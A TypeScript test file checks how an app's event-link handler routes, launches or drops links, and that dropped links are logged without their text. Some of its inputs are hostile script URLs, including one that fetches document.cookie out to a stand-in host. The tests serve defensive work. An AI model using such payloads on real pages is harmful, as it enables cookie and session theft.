/*
 * Checks link handling at two levels. The table feeds raw links to the pure decision and compares
 * the route, launch or drop it returns. The later tests follow links for real, with a fake main
 * screen and a recording launcher, and read what was opened, launched or logged. The in-app prefix
 * is passed in by each test, so results do not hang on the configured one.
 */
import { afterEach, beforeEach, describe, expect, it } from "vitest";
import { RecordingLauncher, setLauncher } from "../../../../platform/launcher.ts";
import { clearMainScreen, fakeMainScreen } from "../../../../RemoteConfig/test_support.ts";
import { settle } from "../../../../test/settle";
import { capturedLogs } from "../../../../toolkit/log.ts";
import { eventLinkAction, followEventLink } from "./event_links.ts";

let launched: RecordingLauncher;

beforeEach(() => {
  // A fresh recorder for each test, as its list of launched links would otherwise carry over.
  launched = new RecordingLauncher();
  setLauncher(launched);
});
afterEach(() => clearMainScreen());

describe("an event link", () => {
  // The prefix is replaced wherever it stands. In the second row the space after "x" keeps the
  // text from reading as a scheme, so it is routed; "zalo" is a scheme outside the named set and
  // is reported as "other".
  it.each([
    ["the in-app prefix", "https://tevalo/leaderboard", { kind: "route", link: "#leaderboard" }],
    ["the prefix in the middle", "x https://tevalo/post_id:12", { kind: "route", link: "x #post_id:12" }],
    ["a link word", "#search", { kind: "route", link: "#search" }],
    ["a bare word", "leaderboard", { kind: "route", link: "leaderboard" }],
    ["https", "https://tevalo.vn/su-kien", { kind: "launch", link: "https://tevalo.vn/su-kien" }],
    ["http", "http://tevalo.vn/su-kien", { kind: "drop", scheme: "http" }],
    ["javascript:", "javascript:alert(1)", { kind: "drop", scheme: "javascript" }],
    ["data:", "data:text/html,<b>x</b>", { kind: "drop", scheme: "data" }],
    ["an app scheme", "zalo://chat", { kind: "drop", scheme: "other" }],
    ["empty", "  ", { kind: "drop", scheme: "empty" }],
  ])("with %s", (_name, raw, expected) => {
    expect(eventLinkAction(raw, "https://tevalo/")).toEqual(expected);
  });

  it("takes the prefix the settings give", () => {
    // The given prefix becomes "#", which leaves "#order"; under another prefix the same address
    // would be an ordinary https link and be launched.
    expect(eventLinkAction("https://app.su-kien/order", "https://app.su-kien/")).toEqual({
      kind: "route",
      link: "#order",
    });
  });

  it("opens the screen of a link word and launches only https", async () => {
    const main = fakeMainScreen();
    // This address is https too, but the prefix is replaced before the scheme is read, so it never
    // reaches the launcher.
    followEventLink("https://tevalo/leaderboard", main.context, "https://tevalo/");
    followEventLink("https://tevalo.vn/su-kien", main.context, "https://tevalo/");
    await settle();
    expect(main.opened()).toEqual(["LeaderBoard"]);
    expect(launched.launched).toEqual(["https://tevalo.vn/su-kien"]);
  });

  it("drops any other scheme with a log line naming only its kind", async () => {
    const main = fakeMainScreen();
    followEventLink("javascript:fetch('//x?'+document.cookie)", main.context, "https://tevalo/");
    // An encoded "#" counts only at the start of a link; here it sits in the path, so the http
    // scheme decides.
    followEventLink("http://tevalo.vn/%23leaderboard", main.context, "https://tevalo/");
    await settle();
    expect(main.opened()).toEqual([]);
    expect(launched.launched).toEqual([]);
    // Exact equality on the fields shows that the link's own text stays out of the log.
    expect(
      capturedLogs()
        .records.filter((r) => r.event === "event link dropped")
        .map((r) => r.fields),
    ).toEqual([{ kind: "javascript" }, { kind: "http" }]);
  });
});
